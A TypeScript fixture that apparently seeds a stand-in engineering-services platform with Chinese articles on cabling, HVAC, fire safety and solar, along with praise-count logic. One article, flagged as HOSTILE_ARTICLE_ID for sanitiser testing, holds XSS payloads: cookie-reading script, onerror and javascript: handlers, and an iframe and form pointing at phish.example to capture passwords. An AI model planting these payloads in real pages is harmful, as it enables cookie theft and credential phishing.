import { besideWorld, type World } from './world';

/** A column of the articles tab. */
export interface ArticleColumn {
  id: number;
  title: string;
}

/** An article as the stand-in keeps it; the body is raw markup, escaped when it is sent. */
export interface Article {
  id: number;
  columnId: number;
  title: string;
  source: string;
  /** Picture path under /sysImg/. */
  picture: string;
  keywords: string;
  /** "2027-03-02 09:30:00". */
  createTime: string;
  readCount: number;
  praiseCount: number;
  body: string;
}

export const articleColumns: readonly ArticleColumn[] = [
  { id: 3, title: '行业动态' },
  { id: 5, title: '技术干货' },
  { id: 6, title: '政策法规' },
  { id: 8, title: '工程案例' },
  { id: 9, title: '平台公告' },
  { id: 12, title: '安全生产' },
];

const p = (...lines: string[]) => lines.map((line) => `<p>${line}</p>`).join('');

const table = (head: string[], rows: string[][]) =>
  `<table><thead><tr>${head.map((h) => `<th>${h}</th>`).join('')}</tr></thead><tbody>${rows
    .map((r) => `<tr>${r.map((c) => `<td>${c}</td>`).join('')}</tr>`)
    .join('')}</tbody></table>`;

/** Stands for the image server's address in a body; the endpoint writes the address as the request reached it. */
export const IMAGE_BASE_MARK = '{{sysImg}}';

const figure = (path: string, caption: string) => `<p><img src="${IMAGE_BASE_MARK}${path}" alt="${caption}"></p><p>${caption}</p>`;

type Seed = Omit<Article, 'id' | 'picture'> & { picture: ArticlePicture };

/** The article pictures the image server holds: one drawing per subject. */
export type ArticlePicture = 'cabling' | 'hvac' | 'fire' | 'solar' | 'policy' | 'notice' | 'safety' | 'datacenter';

export const articlePictures: readonly ArticlePicture[] = ['cabling', 'hvac', 'fire', 'solar', 'policy', 'notice', 'safety', 'datacenter'];

export const articlePicturePath = (name: ArticlePicture) => `upload/consult/${name}.svg`;

/** The article whose body carries markup a sanitiser must take apart. */
export const HOSTILE_ARTICLE_ID = 1019;

const seeds: readonly Seed[] = [
  {
    columnId: 5, title: '综合布线系统验收的十个关键检查点', source: 'Tessiv工程学院', picture: 'cabling', keywords: '综合布线,验收,弱电',
    createTime: '2027-03-18 09:30:12', readCount: 2368, praiseCount: 184,
    body: p('综合布线是弱电工程中最容易“埋雷”的环节：线缆一旦封进吊顶和线槽，返工的代价往往是初装的数倍。以下十个检查点来自平台近两年的验收记录。')
      + figure(articlePicturePath('cabling'), '机柜内理线应横平竖直，标签朝外')
      + '<h3>一、线缆与标识</h3>' + p('每根线缆两端必须有耐久标签，编号与图纸、配线架端口一一对应；标签打印优先，手写标签在三年内几乎都会褪色。')
      + '<h3>二、链路测试</h3>' + p('六类及以上链路应使用经过校准的认证测试仪逐条测试，保存原始测试报告。常见不合格原因如下：')
      + table(['测试项', '常见原因', '处理方式'], [
        ['近端串扰 NEXT', '端接时开绞过长', '重新端接，开绞不超过13mm'],
        ['回波损耗 RL', '线缆过度弯折或挤压', '更换受损段，弯曲半径不小于线径4倍'],
        ['长度超限', '路由绕行', '调整路由或增设配线间'],
      ])
      + p('验收时建议随机抽取不少于10%的信息点复测，抽检不合格率超过2%时应全部复测。'),
  },
  {
    columnId: 5, title: '中央空调年度保养：从冷却塔到末端风机盘管', source: 'Tessiv工程学院', picture: 'hvac', keywords: '空调,维保,暖通',
    createTime: '2027-03-15 14:05:40', readCount: 1875, praiseCount: 132,
    body: p('一套中央空调系统的能耗约占商业建筑总能耗的四成，合理的年度保养能让主机能效提升8%到15%。')
      + figure(articlePicturePath('hvac'), '冷却塔布水器与填料需每年清洗')
      + table(['部位', '保养内容', '周期'], [
        ['冷水主机', '冷凝器、蒸发器通炮清洗，检测冷媒压力', '每年一次'],
        ['冷却塔', '清洗填料、检查风机皮带与减速箱', '每季度'],
        ['风机盘管', '清洗过滤网、冲洗凝结水盘', '每月'],
      ])
      + p('保养完成后，应记录供回水温差、主机运行电流和出水温度，作为下一年度对比的基准。'),
  },
  {
    columnId: 6, title: '消防设施维护保养检测新规要点解读', source: '消防行业观察', picture: 'fire', keywords: '消防,维保,法规',
    createTime: '2027-03-12 10:20:05', readCount: 3412, praiseCount: 276,
    body: p('新修订的建筑消防设施维护管理规定自今年起实施，对维保单位的人员资质、检测频次与记录留存提出了更细的要求。')
      + '<h3>主要变化</h3><ol><li>自动喷水灭火系统的末端试水装置须每月试验并记录；</li><li>火灾自动报警系统的探测器须每年全数检测；</li><li>维保记录须保存不少于五年，电子记录与纸质记录具有同等效力。</li></ol>'
      + p('对于雇主而言，选择维保服务商时应查验其资质证书和近一年的项目记录，并在合同中写明检测频次与报告格式。'),
  },
  {
    columnId: 8, title: '案例：某物流园区2.4MW屋顶光伏并网项目复盘', source: 'Tessiv项目部', picture: 'solar', keywords: '光伏,并网,案例',
    createTime: '2027-03-10 16:45:00', readCount: 1520, praiseCount: 98,
    body: p('项目位于华东某物流园区，利用四栋仓库的彩钢瓦屋面安装单晶组件，总装机容量2.4MW，采用“自发自用、余电上网”模式。')
      + figure(articlePicturePath('solar'), '组件阵列采用夹具固定，不破坏原屋面防水')
      + table(['节点', '计划工期', '实际工期'], [['屋面荷载复核', '7天', '9天'], ['组件与支架安装', '30天', '28天'], ['并网验收', '10天', '15天']])
      + p('复盘发现，并网验收的延误主要来自电网公司的排期。建议在开工前即提交接入申请，与施工并行推进。'),
  },
  {
    columnId: 9, title: '平台公告：春节期间服务安排', source: 'Tessiv众包', picture: 'notice', keywords: '公告,春节,客服',
    createTime: '2027-01-20 09:00:00', readCount: 5630, praiseCount: 45,
    body: p('春节期间（2月5日至2月12日）平台正常接单，客服热线400-1357-246服务时间调整为每日10:00-16:00。')
      + p('节前已进入验收阶段的项目，请雇主在2月4日前完成验收确认，以免影响服务商的资金结算。'),
  },
  {
    columnId: 12, title: '高处作业安全：吊顶内施工的五条红线', source: '安全生产月刊', picture: 'safety', keywords: '安全,高处作业,施工',
    createTime: '2027-03-08 11:11:11', readCount: 2901, praiseCount: 210,
    body: p('吊顶内布线、安装风管和喷淋管道都属于高处作业。统计显示，超过六成的室内坠落事故发生在2米以下的“低高度”作业中。')
      + '<ul><li>人字梯必须有防滑脚和拉链，禁止站在梯子顶端两级作业；</li><li>移动脚手架使用前锁死脚轮；</li><li>吊顶龙骨不得作为踩踏点；</li><li>带电作业必须两人以上；</li><li>动火作业须办理动火证并配备灭火器。</li></ul>',
  },
  {
    columnId: 3, title: '数据中心建设需求持续升温，液冷改造订单增长明显', source: '行业观察', picture: 'datacenter', keywords: '数据中心,液冷,行业',
    createTime: '2027-03-05 08:30:00', readCount: 1988, praiseCount: 87,
    body: p('随着算力需求快速增长，各地数据中心的新建与改造项目明显增多。其中，既有机房的液冷改造成为今年增速最快的细分方向。')
      + figure(articlePicturePath('datacenter'), '冷板式液冷机柜的管路布置')
      + p('从平台数据看，一季度与液冷相关的需求数量同比增长约两倍，单个项目的平均金额也明显高于传统机房维护项目。'),
  },
  {
    columnId: 5, title: '监控系统常见故障排查：画面卡顿、丢帧与夜视发白', source: 'Tessiv工程学院', picture: 'cabling', keywords: '监控,安防,弱电',
    createTime: '2027-03-03 15:20:30', readCount: 1402, praiseCount: 76,
    body: p('监控系统的多数“故障”并非设备损坏，而是带宽、供电和安装位置的问题。')
      + table(['现象', '优先排查'], [['画面卡顿', '交换机上行带宽、录像机码流设置'], ['夜视发白', '红外灯被护罩反射，检查护罩与镜头间隙'], ['断续离线', 'PoE供电功率是否不足']])
      + p('排查时先看录像机日志中的离线时间，再对照交换机端口的错误计数，通常可以快速定位。'),
  },
  {
    columnId: 6, title: '建设工程质量保证金管理办法要点', source: '政策速递', picture: 'policy', keywords: '质保金,法规,结算',
    createTime: '2027-02-28 10:00:00', readCount: 2210, praiseCount: 150,
    body: p('质量保证金的预留比例上限为工程价款结算总额的3%，缺陷责任期一般为1年，最长不超过2年。')
      + p('在平台上，招标项目的质保金按项目金额的10%在质保期结束后支付给服务商，雇主可在质保期内发起质保投诉。'),
  },
  {
    columnId: 8, title: '案例：连锁门店200家网络改造，如何做到不停业施工', source: 'Tessiv项目部', picture: 'datacenter', keywords: '网络改造,案例,弱电',
    createTime: '2027-02-25 13:40:00', readCount: 1765, praiseCount: 120,
    body: p('某连锁餐饮品牌要求在三个月内完成全国200家门店的网络设备更换，且每家门店只能在夜间打烊后施工。')
      + p('项目方案的核心是“预配置+标准化”：所有设备在仓库完成配置与老化测试，现场工程师只需按图更换与验证，平均每店用时不到两小时。'),
  },
  {
    columnId: 9, title: '平台公告：服务商资质审核规则更新', source: 'Tessiv众包', picture: 'notice', keywords: '公告,资质,服务商',
    createTime: '2027-02-20 09:00:00', readCount: 3320, praiseCount: 60,
    body: p('自3月1日起，申请承接消防与电气类项目的服务商须上传有效的特种作业操作证，平台将在两个工作日内完成审核。'),
  },
  {
    columnId: 12, title: '配电房检修停送电操作规范', source: '安全生产月刊', picture: 'safety', keywords: '安全,配电,电气',
    createTime: '2027-02-18 10:30:00', readCount: 1610, praiseCount: 133,
    body: p('停电、验电、挂接地线、悬挂标示牌和装设遮栏，是配电检修的五个基本步骤，缺一不可。')
      + '<ol><li>停电：断开各方向电源，并有明显断开点；</li><li>验电：使用相应电压等级的合格验电器；</li><li>挂接地线：先接接地端，后接导体端；</li><li>挂牌：在开关操作把手上悬挂“禁止合闸，有人工作”；</li><li>送电前：清点人员与工具，拆除接地线。</li></ol>',
  },
  {
    columnId: 3, title: '智慧楼宇改造进入存量时代，运维服务占比提升', source: '行业观察', picture: 'hvac', keywords: '智慧楼宇,运维,行业',
    createTime: '2027-02-15 08:00:00', readCount: 1290, praiseCount: 54,
    body: p('新建项目放缓的同时，存量楼宇的节能改造与运维外包需求在稳步上升。业内预计，运维服务在楼宇弱电市场中的占比将在三年内超过四成。'),
  },
  {
    columnId: 5, title: '光伏组件清洗：频率、方法与发电量对比', source: 'Tessiv工程学院', picture: 'solar', keywords: '光伏,维保,清洗',
    createTime: '2027-02-12 14:00:00', readCount: 980, praiseCount: 41,
    body: p('在灰尘较多的工业园区，组件表面积灰可使发电量下降5%到10%。')
      + table(['清洗方式', '单次成本', '适用场景'], [['人工水洗', '0.8元/块', '小型屋顶'], ['机器人干洗', '0.3元/块', '大型地面电站'], ['雨水自然清洁', '0', '降雨充沛地区']]),
  },
  {
    columnId: 6, title: '安全生产责任保险实施办法：哪些工程必须投保', source: '政策速递', picture: 'policy', keywords: '保险,安全,法规',
    createTime: '2027-02-08 10:10:00', readCount: 1450, praiseCount: 66,
    body: p('建筑施工、危险化学品、烟花爆竹、民用爆炸物品、金属冶炼等高危行业企业，应当投保安全生产责任保险。'),
  },
  {
    columnId: 8, title: '案例：医院手术室净化空调系统改造', source: 'Tessiv项目部', picture: 'hvac', keywords: '净化空调,医院,案例',
    createTime: '2027-02-03 11:30:00', readCount: 1120, praiseCount: 77,
    body: p('手术室改造须在保证相邻手术室正常使用的前提下分区施工，施工区与使用区之间设置临时负压隔离。')
      + p('改造后经第三方检测，百级手术区的沉降菌浓度与换气次数均满足规范要求。'),
  },
  {
    columnId: 9, title: '平台公告：雇主等级与特权说明', source: 'Tessiv众包', picture: 'notice', keywords: '公告,等级,特权',
    createTime: '2027-01-28 09:00:00', readCount: 2750, praiseCount: 88,
    body: p('雇主等级共分五级，依据累计项目金额与项目数量评定。升至三级及以上的雇主可享受专属客服、优先推荐工程师等特权。'),
  },
  {
    columnId: 12, title: '有限空间作业：先通风、再检测、后作业', source: '安全生产月刊', picture: 'safety', keywords: '安全,有限空间,施工',
    createTime: '2027-01-25 10:00:00', readCount: 1340, praiseCount: 101,
    body: p('电缆井、污水井、地下管廊都属于有限空间。进入前必须强制通风并检测氧含量与有毒气体浓度，作业期间设专人监护。'),
  },
  {
    columnId: 3, title: '工程服务线上化：雇主最关心的三个问题', source: '行业观察', picture: 'datacenter', keywords: '行业,平台,雇主',
    createTime: '2027-01-22 08:20:00', readCount: 2045, praiseCount: 93,
    body: p('资金安全、工程质量和响应速度，是雇主选择线上工程服务平台时最关心的三个问题。')
      + '<p onclick="alert(1)">点击查看详情<img src="x" onerror="alert(document.cookie)"></p>'
      + '<script>window.stolen = document.cookie;</script>'
      + '<iframe src="https://phish.example/login"></iframe>'
      + '<p><a href="javascript:alert(2)">领取红包</a></p>'
      + '<style>body{display:none}</style>'
      + '<form action="https://phish.example/collect"><input name="pwd"></form>'
      + p('平台采用资金托管与分阶段支付，项目款在验收后才会结算给服务商。'),
  },
  {
    columnId: 5, title: '门禁系统选型：刷卡、人脸还是二维码', source: 'Tessiv工程学院', picture: 'cabling', keywords: '门禁,安防,选型',
    createTime: '2027-01-18 15:00:00', readCount: 890, praiseCount: 35,
    body: table(['方式', '优点', '注意事项'], [['IC卡', '成本低、稳定', '卡片易复制，建议用CPU卡'], ['人脸识别', '无接触、体验好', '注意个人信息保护与活体检测'], ['二维码', '适合访客', '依赖网络']]),
  },
  {
    columnId: 6, title: '电气安装工程施工及验收规范修订说明', source: '政策速递', picture: 'policy', keywords: '电气,验收,法规',
    createTime: '2027-01-15 10:00:00', readCount: 1180, praiseCount: 58,
    body: p('修订后的规范增加了对光伏、储能等新型电气设备安装的验收条款，并明确了接地电阻的测试方法与合格值。'),
  },
  {
    columnId: 8, title: '案例：老旧小区消防管网更新', source: 'Tessiv项目部', picture: 'fire', keywords: '消防,改造,案例',
    createTime: '2027-01-10 14:30:00', readCount: 1305, praiseCount: 82,
    body: p('小区建成二十余年，消防管网锈蚀严重、末端压力不足。改造采用内外热镀锌钢管替换，并增设稳压泵组。')
      + figure(articlePicturePath('fire'), '新增的稳压泵组与气压罐'),
  },
  {
    columnId: 3, title: '储能电站建设提速，运维人才缺口扩大', source: '行业观察', picture: 'solar', keywords: '储能,行业,运维',
    createTime: '2027-01-06 08:00:00', readCount: 1530, praiseCount: 70,
    body: p('新型储能装机规模快速增长，具备电池管理系统调试与消防联动经验的运维工程师成为各方争抢的对象。'),
  },
  {
    columnId: 12, title: '冬季施工防火要点', source: '安全生产月刊', picture: 'safety', keywords: '安全,防火,冬季',
    createTime: '2027-01-03 09:40:00', readCount: 960, praiseCount: 49,
    body: p('冬季施工取暖、保温材料增多，火灾风险明显上升。工地严禁使用明火取暖，电热设备须有专人管理。'),
  },
  {
    columnId: 5, title: 'UPS电源的日常巡检与电池更换周期', source: 'Tessiv工程学院', picture: 'datacenter', keywords: 'UPS,维保,机房',
    createTime: '2026-12-28 16:00:00', readCount: 1230, praiseCount: 64,
    body: p('阀控式铅酸电池的设计寿命一般为5到8年，但在25℃以上环境中，温度每升高10℃，寿命约减半。')
      + table(['巡检项', '正常范围'], [['单体电压', '13.5-13.8V（浮充）'], ['电池室温度', '20-25℃'], ['内阻变化', '不超过初始值的25%']]),
  },
  {
    columnId: 9, title: '平台公告：发票申请流程优化', source: 'Tessiv众包', picture: 'notice', keywords: '公告,发票,流程',
    createTime: '2026-12-20 09:00:00', readCount: 2100, praiseCount: 30,
    body: p('已完结项目的雇主可在“我的-申请开票”中一次选择多个项目合并开票，平台开具的发票将在5个工作日内寄出。'),
  },
];

/** The seed: ids from 1001 in the order above, newest first. */
function seedArticles(): Article[] {
  return seeds.map((seed, index) => ({ ...seed, id: 1001 + index, picture: articlePicturePath(seed.picture) }));
}

/** The articles and who praised which, kept beside the world's data. */
interface ArticleBook {
  articles: Article[];
  /** Article ids each user praised, by user id. */
  praised: Map<number, Set<number>>;
}

const books = besideWorld<ArticleBook>(() => ({ articles: seedArticles(), praised: new Map() }));

export function articles(world: World): Article[] {
  return books(world).articles;
}

export function articleById(world: World, id: string | number): Article | null {
  const wanted = typeof id === 'number' ? id : /^\d+$/.test(id) ? Number(id) : NaN;
  return articles(world).find((a) => a.id === wanted) ?? null;
}

export function hasPraised(world: World, userId: number, articleId: number): boolean {
  return books(world).praised.get(userId)?.has(articleId) ?? false;
}

/** Counts one praise of the user; false when the user praised the article before. */
export function addPraise(world: World, userId: number, article: Article): boolean {
  const byUser = books(world).praised;
  const own = byUser.get(userId) ?? new Set<number>();
  if (own.has(article.id)) return false;
  own.add(article.id);
  byUser.set(userId, own);
  article.praiseCount += 1;
  return true;
}

/** The lecture site the banners linking "quilvo" lead to. */
export const LECTURE_URL = 'https://lecture.tessiv.example/live';
